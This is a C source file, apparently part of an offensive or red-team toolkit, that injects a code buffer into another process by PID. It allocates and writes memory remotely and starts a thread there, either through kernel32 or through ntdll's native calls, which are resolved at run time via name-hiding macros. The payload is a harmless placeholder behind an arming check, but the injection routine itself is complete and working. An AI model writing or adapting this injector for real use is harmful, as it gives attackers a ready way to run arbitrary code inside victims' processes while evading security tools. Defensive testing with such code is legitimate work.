/* Places a code buffer in another process and starts it there: through
 * kernel32 (VirtualAllocEx, WriteProcessMemory, CreateRemoteThread) or, with
 * -n, through the native calls of ntdll. */
#include "fin.h"

typedef LONG(NTAPI *nt_alloc_fn)(HANDLE, PVOID *, ULONG_PTR, PSIZE_T, ULONG, ULONG);
typedef LONG(NTAPI *nt_write_fn)(HANDLE, PVOID, PVOID, SIZE_T, PSIZE_T);
typedef LONG(NTAPI *nt_thread_fn)(PHANDLE, ACCESS_MASK, PVOID, HANDLE, PVOID, PVOID, ULONG, SIZE_T,
                                  SIZE_T, SIZE_T, PVOID);

#define APIS(X)                                                                        \
  X(kernel32, HANDLE, OpenProcess, (DWORD, BOOL, DWORD))                               \
  X(kernel32, LPVOID, VirtualAllocEx, (HANDLE, LPVOID, SIZE_T, DWORD, DWORD))          \
  X(kernel32, BOOL, WriteProcessMemory, (HANDLE, LPVOID, LPCVOID, SIZE_T, SIZE_T *))   \
  X(kernel32, BOOL, VirtualProtectEx, (HANDLE, LPVOID, SIZE_T, DWORD, PDWORD))         \
  X(kernel32, HANDLE, CreateRemoteThread,                                              \
    (HANDLE, LPSECURITY_ATTRIBUTES, SIZE_T, LPTHREAD_START_ROUTINE, LPVOID, DWORD, LPDWORD)) \
  X(kernel32, BOOL, CloseHandle, (HANDLE))
FIN_TABLE(APIS)

/* Placeholder code: two NOPs and a return. */
static const unsigned char kBlob[] = {0x90, 0x90, 0xC3};

static int via_kernel32(HANDLE p) {
  DWORD old;
  LPVOID at = A.VirtualAllocEx(p, NULL, sizeof kBlob, MEM_COMMIT | MEM_RESERVE, PAGE_READWRITE);
  if (!at || !A.WriteProcessMemory(p, at, kBlob, sizeof kBlob, NULL)) return 1;
  A.VirtualProtectEx(p, at, sizeof kBlob, PAGE_EXECUTE_READ, &old);
  HANDLE t = A.CreateRemoteThread(p, NULL, 0, (LPTHREAD_START_ROUTINE)at, NULL, 0, NULL);
  if (t) A.CloseHandle(t);
  return t == NULL;
}

static int via_ntdll(HANDLE p) {
  nt_alloc_fn alloc = (nt_alloc_fn)(void *)fin_proc(FIN_S(ntdll), FIN_S(NtAllocateVirtualMemory));
  nt_write_fn write = (nt_write_fn)(void *)fin_proc(FIN_S(ntdll), FIN_S(NtWriteVirtualMemory));
  nt_thread_fn thread = (nt_thread_fn)(void *)fin_proc(FIN_S(ntdll), FIN_S(NtCreateThreadEx));
  PVOID at = NULL;
  SIZE_T size = sizeof kBlob;
  HANDLE t = NULL;
  if (!alloc || !write || !thread) return 2;
  if (alloc(p, &at, 0, &size, MEM_COMMIT | MEM_RESERVE, PAGE_EXECUTE_READWRITE) < 0) return 1;
  if (write(p, at, (PVOID)kBlob, sizeof kBlob, NULL) < 0) return 1;
  if (thread(&t, 0x1FFFFF, NULL, p, at, NULL, 0, 0, 0, 0, NULL) < 0) return 1;
  A.CloseHandle(t);
  return 0;
}

int fin_main(int argc, char **argv) {
  int native = argc > 2 && strcmp(argv[2], "-n") == 0;
  if (argc < 2) {
    fprintf(stderr, "usage: %s PID [-n]\n", argv[0]);
    return 2;
  }
  if (!api_load() || !fin_armed()) return 0;
  HANDLE p = A.OpenProcess(PROCESS_ALL_ACCESS, FALSE, (DWORD)strtoul(argv[1], NULL, 10));
  if (!p) return 1;
  int rc = native ? via_ntdll(p) : via_kernel32(p);
  A.CloseHandle(p);
  return rc;
}
